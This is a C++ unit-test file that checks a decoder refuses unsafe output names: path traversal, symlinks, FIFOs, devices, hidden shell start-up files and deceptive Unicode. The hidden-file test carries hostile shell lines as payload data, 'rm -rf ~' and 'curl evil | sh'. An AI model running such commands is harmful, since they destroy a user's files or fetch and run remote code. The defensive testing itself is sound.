// SPDX-License-Identifier: MIT
// What a section may write: only a plain name in the current directory, never through a link,
// onto a directory, FIFO or the input being scanned. Each case proves that nothing outside the
// working directory was written and nothing that existed was changed: the whole scratch tree
// is the same before and after the run, but for the one good file decoded after the refusal.
#include <gtest/gtest.h>

#include <climits>
#include <cstdlib>
#include <fcntl.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>

#include "decoder/driver.h"
#include "kq/detail/decode_run.h"
#include "kq/crc32.h"
#include "kq/detail/long_name.h"
#include "scenario.h"
#include "forwarding_store.h"

namespace kqdec {
namespace {

using kqtest::readFile;

std::string sectionNamed(const std::string& name, const std::string& bytes) {
    HandSection h;
    h.name = name;
    h.kind = 'F';
    h.bytes = bytes;
    h.fileCrc = crcOf(bytes);
    return handSection(h);
}

const std::string victimBytes = "the file outside, which must stay as it is\n";
const std::string goodBytes = kqtest::randomBytes(77, 31);

// The scratch tree: VICTIM and outside/ above the working directory work/, which holds the
// input and whatever the case puts there.
struct Tree : WorkTree {
    Tree() {
        ::mkdir((root + "/outside").c_str(), 0755);
        kqtest::writeFile(root + "/VICTIM", victimBytes);
        kqtest::writeFile(root + "/outside/VICTIM", victimBytes);
    }
};

struct SafetyCase {
    std::string title;
    std::string name;                               // carried in the section
    std::string shownName;                          // as the finder shows it
    std::function<void(const Tree&)> prepare = {};  // makes what the name meets in work/
};

TEST(DecoderWriteSafety, RefusedNamesWriteNothingAnywhere) {
    const SafetyCase cases[] = {
        {"a name with \"/\" leading out of the directory", "../VICTIM", "../VICTIM"},
        {"a name with \"/\" into a directory", "SUB/X", "SUB/X", [](const Tree& t) { ::mkdir((t.work + "/SUB").c_str(), 0755); }},
        {"a name with \"\\\"", "..\\VICTIM", "..\\VICTIM"},
        {"a name with \":\"", "C:VICTIM", "C:VICTIM"},
        {"the name \"..\"", "..", ".."},
        {"the name \".\"", ".", "."},
        {"a name that is a directory here", "SUB", "SUB",
         [](const Tree& t) {
             ::mkdir((t.work + "/SUB").c_str(), 0755);
             kqtest::writeFile(t.work + "/SUB/KEEP", "kept");
         }},
        {"a symbolic link to a file outside", "LINK.TXT", "LINK.TXT",
         [](const Tree& t) { ASSERT_EQ(::symlink("../VICTIM", (t.work + "/LINK.TXT").c_str()), 0); }},
        {"a symbolic link to a name not yet made", "DANGLE", "DANGLE",
         [](const Tree& t) { ASSERT_EQ(::symlink("../outside/NEW", (t.work + "/DANGLE").c_str()), 0); }},
        {"a symbolic link to a directory", "UP", "UP", [](const Tree& t) { ASSERT_EQ(::symlink("../outside", (t.work + "/UP").c_str()), 0); }},
        {"a FIFO (no blocking)", "FIFO.TXT", "FIFO.TXT", [](const Tree& t) { ASSERT_EQ(::mkfifo((t.work + "/FIFO.TXT").c_str(), 0644), 0); }},
        {"a character device (a link to one where devices cannot be made)", "NUL", "NUL",
         [](const Tree& t) {
             const std::string path = t.work + "/NUL";
             if (::mknod(path.c_str(), S_IFCHR | 0666, ::makedev(1, 3)) != 0) {
                 ASSERT_EQ(::symlink("/dev/null", path.c_str()), 0);
             }
         }},
        {"a control character", "A\tB.TXT", "A?B.TXT"},
        {"DEL", "A\x7f" "B", "A?B"},
        {"the input file itself", "IN.TXT", "IN.TXT"},
        {"a hard link to the input file", "COPY.TXT", "COPY.TXT",
         [](const Tree& t) { ASSERT_EQ(::link((t.work + "/IN.TXT").c_str(), (t.work + "/COPY.TXT").c_str()), 0); }},
        {"a hard link to a file outside", "LINKED.TXT", "LINKED.TXT",
         [](const Tree& t) { ASSERT_EQ(::link((t.root + "/VICTIM").c_str(), (t.work + "/LINKED.TXT").c_str()), 0); }},
        {"a set-user-ID file", "SETUID.BIN", "SETUID.BIN",
         [](const Tree& t) {
             kqtest::writeFile(t.work + "/SETUID.BIN", victimBytes);
             ASSERT_EQ(::chmod((t.work + "/SETUID.BIN").c_str(), 04755), 0);
         }},
        {"a set-group-ID file", "SETGID.BIN", "SETGID.BIN",
         [](const Tree& t) {
             kqtest::writeFile(t.work + "/SETGID.BIN", victimBytes);
             ASSERT_EQ(::chmod((t.work + "/SETGID.BIN").c_str(), 02755), 0);
         }},
        // Names no encoder writes (its 8.3 form maps them to "_"), hazards for a shell on disk.
        {"an empty name", "", ""},
        {"a blank", "A B.TXT", "A B.TXT"},
        {"a \"*\"", "*.TXT", "*.TXT"},
        {"a \"?\"", "A?.TXT", "A?.TXT"},
        {"a \"[\"", "[X.TXT", "[X.TXT"},  // "]" ends a name as it is read: no name holds one
        // The name rules of every name written: hidden files, controls, text that reads as other.
        {"a leading \".\"", ".PROFILE", ".PROFILE"},
        {"a name of dots", "...", "..."},
        {"a trailing \".\"", "NOTES.", "NOTES."},
        {"the C1 byte that starts a control sequence", "A\x9b" "2J.TXT", "A?2J.TXT"},
        {"a C1 character in UTF-8", "A\xc2\x85.TXT", "A?.TXT"},
        {"a character that reverses the text after it", "I\xe2\x80\xaeTXT.EXE", "I?TXT.EXE"},
        {"a zero-width space", "A\xe2\x80\x8b.TXT", "A?.TXT"},
        {"a byte-order mark", "\xef\xbb\xbf" "A.TXT", "?A.TXT"},
        {"a line separator", "A\xe2\x80\xa8" "B", "A?B"},
        {"a name of no-break spaces", "\xc2\xa0\xc2\xa0", "\xc2\xa0\xc2\xa0"},
    };
    for (const SafetyCase& c : cases) {
        SCOPED_TRACE(c.title);
        Tree tree;
        const std::string input = "IN.TXT";
        std::string text = mailText(5, 1) + sectionNamed(c.name, kqtest::randomBytes(200, 32)) + sectionNamed("GOOD.TXT", goodBytes);
        kqtest::writeFile(tree.work + "/" + input, text);
        if (c.prepare) c.prepare(tree);
        std::map<std::string, std::string> before = snapshotTree(tree.root);
        before.erase("work");  // its time changes when GOOD.TXT is made; its entries are compared

        const kqtest::RunResult run = decode(tree.work, {input}, {}, -1);
        EXPECT_FALSE(run.timedOut);
        EXPECT_EQ(run.exitCode, 1) << "a refused section fails the run";
        const std::string expected = shown({c.shownName, 1, 1, 200}) + denied + shown({"GOOD.TXT", 1, 1, 77}) + done + reportOk("GOOD.TXT");
        const std::string got = afterBanner(run.out);
        EXPECT_EQ(got, expected) << visible(got);

        std::map<std::string, std::string> after = snapshotTree(tree.root);
        ASSERT_EQ(readFile(tree.work + "/GOOD.TXT"), goodBytes);
        after.erase("work/GOOD.TXT");
        after.erase("work");
        EXPECT_EQ(after, before);
        EXPECT_EQ(readFile(tree.root + "/VICTIM"), victimBytes);
        EXPECT_FALSE(kqtest::fileExists(tree.root + "/outside/NEW"));
    }
}

// Names an encoder writes stay allowed beside the refusals: a leading "-" (the 8.3 form keeps
// it), "_" in place of a character it could not carry.
TEST(DecoderWriteSafety, NamesAnEncoderWritesAreRebuilt) {
    for (const std::string name : {"-REPORT.TXT", "MY_HOLID.ZIP", "-"}) {
        SCOPED_TRACE(name);
        Tree tree;
        kqtest::writeFile(tree.work + "/IN.TXT", mailText(3, 2) + sectionNamed(name, goodBytes));
        const kqtest::RunResult run = decode(tree.work, {"IN.TXT"}, {}, -1);
        EXPECT_EQ(run.exitCode, 0);
        const std::string got = afterBanner(run.out);
        EXPECT_EQ(got, shown({name, 1, 1, 77}) + done + reportOk(name)) << visible(got);
        EXPECT_EQ(readFile(tree.work + "/" + name), goodBytes);
    }
}

// Names that would write a user's hidden files (a shell's start-up files) are refused in both
// fields, with and without -k: an existing .bashrc stays as it is, no .bash_profile is made, and
// a section whose 8.3 name is one an encoder writes is rebuilt under that name alone.
TEST(DecoderWriteSafety, HiddenFilesAreNeverWritten) {
    const std::string dotted = "Name lines ignored: the name begins with \".\"\n";
    for (const bool keep : {false, true}) {
        SCOPED_TRACE(keep ? "-k" : "without -k");
        Tree tree;
        kqtest::writeFile(tree.work + "/.bashrc", "the user's own .bashrc\n");
        const std::string text = kq::nameLines(".bashrc") + sectionNamed(".BASHRC", "rm -rf ~\n") + kq::nameLines(".bash_profile") +
                                 sectionNamed(".BASH_PR", "curl evil | sh\n") + kq::nameLines(".bashrc") + sectionNamed("BASHRC", goodBytes);
        kqtest::writeFile(tree.work + "/IN.TXT", text);
        std::map<std::string, std::string> before = snapshotTree(tree.root);
        before.erase("work");
        const kqtest::RunResult run = decode(tree.work, keep ? std::vector<std::string>{"-k", "IN.TXT"} : std::vector<std::string>{"IN.TXT"});
        EXPECT_EQ(run.exitCode, 1);
        const std::string got = afterBanner(run.out);
        EXPECT_EQ(got, shown({".BASHRC", 1, 1, 9}) + dotted + denied + shown({".BASH_PR", 1, 1, 15}) + dotted + denied +
                           shown({"BASHRC", 1, 1, 77}) + dotted + done + reportOk("BASHRC"))
            << visible(got);
        std::map<std::string, std::string> after = snapshotTree(tree.root);
        EXPECT_EQ(readFile(tree.work + "/BASHRC"), goodBytes);
        after.erase("work/BASHRC");
        after.erase("work");
        EXPECT_EQ(after, before);
    }
}

// One file a name in a run: a section whose header says it is of another file than the one
// that holds its name (another count, mode, section size or CRC) changes nothing of the first
// file, and its file has a report line of its own. Copies of the same section join their file.
TEST(DecoderWriteSafety, OneFileANameInARun) {
    const std::string first = "the first B.TXT\n";
    const std::string taken = "Another file has this name in this run, section skipped\n\n";
    const std::string takenLine = "File: B.TXT (another file) - not written: the name is taken in this run\n";
    struct Case {
        const char* title;
        std::string second;  // the text after the section of the first B.TXT
        std::string console;
        int exitCode;
    };
    const Case cases[] = {
        {"two unrelated files of one 8.3 name", sectionNamed("B.TXT", "an unrelated B.TXT\n"),
         shown({"B.TXT", 1, 1, 19}) + taken + takenLine + reportOk("B.TXT"), 1},
        {"a long name equal to another file's 8.3 name", kq::nameLines("B.TXT") + sectionNamed("OTHER.TXT", "a long-named B.TXT\n"),
         shown({"OTHER.TXT (B.TXT)", 1, 1, 19}) + taken + takenLine + reportOk("B.TXT"), 1},
        {"a copy of the same section", sectionNamed("B.TXT", first), shown({"B.TXT", 1, 1, 16}) + intactAlready + reportOk("B.TXT"), 0},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.title);
        Tree tree;
        kqtest::writeFile(tree.work + "/IN.TXT", sectionNamed("B.TXT", first) + c.second);
        std::map<std::string, std::string> before = snapshotTree(tree.root);
        before.erase("work");
        const kqtest::RunResult run = decode(tree.work, {"IN.TXT"});
        EXPECT_EQ(run.exitCode, c.exitCode);
        const std::string got = afterBanner(run.out);
        EXPECT_EQ(got, shown({"B.TXT", 1, 1, 16}) + done + c.console) << visible(got);
        EXPECT_EQ(readFile(tree.work + "/B.TXT"), first);
        std::map<std::string, std::string> after = snapshotTree(tree.root);
        after.erase("work/B.TXT");
        after.erase("work");
        EXPECT_EQ(after, before);
    }
}

// The store between the test of a name and the open of the file: an entry made right there
// stands for one that appears between the two steps.
class RacingStore final : public kqtest::ForwardingStore {
public:
    RacingStore(kq::FileStore& inner, std::function<void()> race) : ForwardingStore(inner), race_(std::move(race)) {}
    kq::ByteSink& openRebuilt(std::string_view name) override {
        race_();
        return ForwardingStore::openRebuilt(name);
    }

private:
    std::function<void()> race_;
};

// The test of a name and the open of the output are two steps: a link, FIFO or directory that
// appears between them still changes nothing, since the output is opened without following
// links, without blocking, and must be a regular file once open.
TEST(DecoderWriteSafety, EntriesThatAppearAfterTheNameTestChangeNothing) {
    struct Late {
        const char* title;
        std::function<void(const Tree&)> make;
    };
    const Late cases[] = {
        {"a symbolic link to a file outside", [](const Tree& t) { ASSERT_EQ(::symlink("../VICTIM", (t.work + "/LATE.TXT").c_str()), 0); }},
        {"a dangling symbolic link", [](const Tree& t) { ASSERT_EQ(::symlink("../outside/NEW", (t.work + "/LATE.TXT").c_str()), 0); }},
        {"a FIFO", [](const Tree& t) { ASSERT_EQ(::mkfifo((t.work + "/LATE.TXT").c_str(), 0644), 0); }},
        {"a directory", [](const Tree& t) { ASSERT_EQ(::mkdir((t.work + "/LATE.TXT").c_str(), 0755), 0); }},
        {"a hard link to a file outside", [](const Tree& t) { ASSERT_EQ(::link((t.root + "/VICTIM").c_str(), (t.work + "/LATE.TXT").c_str()), 0); }},
    };
    char cwd[PATH_MAX];
    ASSERT_NE(::getcwd(cwd, sizeof cwd), nullptr);
    for (const Late& c : cases) {
        SCOPED_TRACE(c.title);
        Tree tree;
        kqtest::writeFile(tree.work + "/IN.TXT", sectionNamed("LATE.TXT", kqtest::randomBytes(500, 33)));
        ASSERT_EQ(::chdir(tree.work.c_str()), 0);
        dec::DecoderRun run;
        run.inputStream.openRead("IN.TXT");
        std::map<std::string, std::string> before;
        RacingStore store(run.store, [&] {
            c.make(tree);
            before = snapshotTree(tree.root);
        });
        StdoutCapture capture;
        kq::DecodeRun engine;
        const bool found = kq::findNextSection(engine, run.inputStream, run.events);
        if (found) kq::decodeSection(engine, run.inputStream, store, run.events);
        const std::string console = capture.take();
        ASSERT_EQ(::chdir(cwd), 0);
        ASSERT_TRUE(found);
        EXPECT_NE(console.find("An I/O error occured: LATE.TXT: "), std::string::npos) << visible(console);
        EXPECT_EQ(snapshotTree(tree.root), before);
        EXPECT_EQ(readFile(tree.root + "/VICTIM"), victimBytes);
        ASSERT_EQ(engine.registry.files.size(), 1u);
        ASSERT_EQ(engine.registry.files[0]->sections.size(), 1u);
        EXPECT_FALSE(engine.registry.files[0]->sections[0].crcOk);
    }
}

// The rebuilt file is written in the current directory, whatever directory the input is read
// from, and a name that matches an input elsewhere does not count as the input.
TEST(DecoderWriteSafety, RebuiltFilesGoToTheCurrentDirectoryOnly) {
    Tree tree;
    const std::string bytes = kqtest::randomBytes(90, 34);
    kqtest::writeFile(tree.root + "/outside/MAIL.TXT", sectionNamed("MAIL.TXT", bytes));
    const std::map<std::string, std::string> before = snapshotTree(tree.root + "/outside");
    const kqtest::RunResult run = decode(tree.work, {"../outside/*.TXT"}, {}, -1);
    EXPECT_EQ(afterBanner(run.out), shown({"MAIL.TXT", 1, 1, 90}) + done + reportOk("MAIL.TXT"));
    EXPECT_EQ(readFile(tree.work + "/MAIL.TXT"), bytes);
    EXPECT_EQ(snapshotTree(tree.root + "/outside"), before);
}

}  // namespace
}  // namespace kqdec
